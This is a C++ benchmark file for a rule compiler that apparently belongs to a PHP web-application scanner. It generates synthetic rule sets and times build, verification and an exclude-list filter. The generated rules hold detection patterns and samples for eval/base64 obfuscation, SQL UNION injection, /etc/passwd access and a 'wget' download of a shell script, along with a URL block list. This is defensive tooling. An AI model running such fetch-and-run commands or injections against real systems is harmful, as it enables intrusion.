// mkbin on generated rule sets of 100, 1,000 and 10,000 rules: wall time of
// the whole command (three pipeline runs in the child, read-back and
// verification in the parent), the children's peak memory and the image size.
// A second family times one pipeline run alone and the verification alone,
// to show where the time goes. A third family grows "exclude_files_list"
// (10,000 / 40,000 / 100,000 entries) to time its shortest-suffix filter,
// alone and within the whole command.
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

#include <benchmark/benchmark.h>

#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <optional>
#include <string>

#include "allocator/region_info.h"
#include "dumper/image.h"
#include "make-storage/commands.h"
#include "make-storage/line_lists.h"
#include "make-storage/root.h"
#include "make-storage/verify.h"
#include "support/scratch.h"

namespace {

namespace fs = std::filesystem;

// Writes a rule set of `n` detector rules (regular expressions of a few
// realistic shapes with samples, plain-string and character detections),
// n / 20 false-positive rules, ten groups and the line lists.
void write_rule_set(const fs::path& dir, int n) {
  std::ofstream y(dir / "rules.yaml");
  y << "signs: 1\n"
       "preffix:\n"
       "  - e: [system, exec, shell_exec, passthru, popen, proc_open]\n"
       "  - c: [eval, assert, create_function]\n"
       "  - u: [include, include_once, require, require_once, curl_exec]\n"
       "  - f: [fopen, fwrite, file_put_contents, file_get_contents]\n"
       "danger:\n"
       "  - exec: [system, exec, shell_exec]\n"
       "groups:\n"
       "  - exec: [e, c]\n"
       "  - url: [u]\n"
       "  - file: [f]\n"
       "writeloggers:\n"
       "  - a: [error_log, syslog]\n";
  const int fps = n / 20 + 1;
  y << "fp_rules:\n";
  for (int i = 1; i <= fps; ++i) {
    y << "  - fp_rule:\n      fp_id: " << i << "\n      filename: wp-content/plugins/p" << i % 50
      << "/main.php\n      detection: '(?:/usr/bin/)?tool" << i << "\\s+-[a-z]+'\n";
  }
  y << "rules_group:\n";
  for (int g = 1; g <= 10; ++g) {
    y << "  - group:\n      group_id: " << g << "\n      group_name: group-" << g
      << "\n      app_name_id: 0\n      enabled: yes\n";
  }
  y << "rules:\n";
  for (int i = 1; i <= n; ++i) {
    y << "  - rule:\n      id: " << i << "\n      description: generated rule " << i << "\n";
    switch (i % 6) {
      case 0:
        y << "      detection: 'r:[\\s\\S]*?\\b(?:eval|assert)\\s*\\(\\s*(?:base64_decode|gzinflate)\\s*\\(\\s*.x"
          << i << "'\n      check_right: 'eval(base64_decode(\"x" << i << "'\n      check_wrong: 'echo x"
          << i << "'\n";
        break;
      case 1:
        y << "      detection: '[\\s\\S]*?\\b(?:wget|curl)\\s+-[a-z]*\\s+https?://[a-z0-9.-]+/p" << i
          << "\\.sh'\n      check_right: 'cd /tmp; wget -q http://a.example/p" << i
          << ".sh'\n      check_wrong: 'wget -q http://a.example/p" << i << ".txt'\n";
        break;
      case 2:
        y << "      detection: 'r:[\\s\\S]*?\\$_(?:GET|POST|REQUEST|COOKIE)\\[.?k" << i
          << ".?\\]'\n      check_right: 'echo $_GET[\"k" << i << "\"]'\n";
        break;
      case 3:
        y << "      detection: 'r:(?i)[\\s\\S]*?union\\s+(?:all\\s+)?select\\s+.{0,40}from\\s+t" << i
          << "\\b'\n      check_right: 'x UNION SELECT a FROM t" << i << " '\n      check_wrong: 'select 1'\n";
        break;
      case 4:
        y << "      detection: 's:/etc/passwd" << i << "'\n";
        break;
      default:
        y << "      detection: 'c:" << static_cast<char>('a' + i % 26) << "'\n";
        break;
    }
    y << "      funcname: system, exec, eval, include\n      level: " << i % 7
      << "\n      group_id: " << i % 10 + 1 << "\n      action: " << (i % 3 == 0 ? "BLOCK" : "LOG")
      << "\n";
    if (i % 4 == 0) y << "      check_buf: 'r:[a-z]+" << i << "'\n";
    if (i % 5 == 0) y << "      check_fp_list: " << i % fps + 1 << "\n";
    if (i % 7 == 0) y << "      target: fpa_negative, before_execution_negative\n";
  }
  std::ofstream(dir / "black_urls_list") << "coinhive.com\nevil.example\n";
  std::ofstream(dir / "exclude_files_list") << "wp-includes/version.php\nwp-admin/index.php\n";
  std::ofstream(dir / "rce_patterns_list") << "a|log|(?:eval|assert)\\s*\\(\nb|x|base64_decode\n";
  std::ofstream(dir / "params_pattern_list") << "system: rce_patterns_list, log_check_list\n";
}

// A scratch directory with a rule set of `rules` rules, current for the life
// of the object.
class ScratchDir {
 public:
  explicit ScratchDir(int rules) : tmp_("mkbin-bench") {
    write_rule_set(tmp_.path(), rules);
    cwd_.emplace(tmp_.path());
  }

 private:
  const test_support::TempDir tmp_;  // outlives the time it is current
  std::optional<test_support::CurrentDir> cwd_;
};

void BM_Mkbin(benchmark::State& state) {
  ScratchDir scratch(static_cast<int>(state.range(0)));
  for (auto _ : state) {
    if (mk_binfile() != 0) state.SkipWithError("mkbin failed");
  }
  rusage children{};
  getrusage(RUSAGE_CHILDREN, &children);
  struct stat st {};
  stat(".rules", &st);
  state.counters["image_MiB"] = static_cast<double>(st.st_size) / (1 << 20);
  state.counters["child_peak_MiB"] = static_cast<double>(children.ru_maxrss) / 1024;
}
BENCHMARK(BM_Mkbin)->Arg(100)->Arg(1000)->Arg(10000)->Unit(benchmark::kMillisecond)->Iterations(3);

// One run of the source pipeline in a sizing arena (the child runs it three
// times), and the parent's verification of the written image.
void BM_PipelineOnce(benchmark::State& state) {
  ScratchDir scratch(static_cast<int>(state.range(0)));
  for (auto _ : state) {
    Region* arena = ovra_sizing_arena_new(0x1400000);
    build_storage(arena);
    state.counters["measured_MiB"] = static_cast<double>(brp_summary_allocation_size(arena)) / (1 << 20);
    std::free(arena);
  }
}
BENCHMARK(BM_PipelineOnce)->Arg(100)->Arg(1000)->Arg(10000)->Unit(benchmark::kMillisecond)->Iterations(3);

void BM_Verify(benchmark::State& state) {
  ScratchDir scratch(static_cast<int>(state.range(0)));
  if (mk_binfile() != 0) state.SkipWithError("mkbin failed");
  void* image = brp_restore_dump(".rules", kImageKey);
  for (auto _ : state) test_restore_data(image, image);
  std::free(image);
}
BENCHMARK(BM_Verify)->Arg(100)->Arg(1000)->Arg(10000)->Unit(benchmark::kMillisecond)->Iterations(3);

// Entries that are no suffix of one another, so that the filter keeps all of
// them; every tenth one repeats an earlier entry's file name under another
// folder, which the filter has to compare.
void write_exclude_list(int n) {
  std::ofstream out("exclude_files_list");
  for (int i = 0; i < n; ++i) {
    out << "wp-content/plugins/p" << i << "/file" << (i % 10 == 0 ? i / 10 : i) << "-" << i
        << ".php\n";
  }
}

void BM_SuffixFilter(benchmark::State& state) {
  ScratchDir scratch(10);
  write_exclude_list(static_cast<int>(state.range(0)));
  for (auto _ : state) {
    free_susp_list();
    add_susp_file_to_list("exclude_files_list");
    int kept = 0;
    for (const SuspNode* n = susp_list_head(); n != nullptr; n = n->next) ++kept;
    state.counters["kept"] = kept;
    free_susp_list();
  }
}
BENCHMARK(BM_SuffixFilter)->Arg(10000)->Arg(40000)->Arg(100000)->Unit(benchmark::kMillisecond)->Iterations(3);

void BM_MkbinExcludeList(benchmark::State& state) {
  ScratchDir scratch(100);
  write_exclude_list(static_cast<int>(state.range(0)));
  for (auto _ : state) {
    if (mk_binfile() != 0) state.SkipWithError("mkbin failed");
  }
}
BENCHMARK(BM_MkbinExcludeList)->Arg(10000)->Arg(40000)->Arg(100000)->Unit(benchmark::kMillisecond)->Iterations(1);

}  // namespace
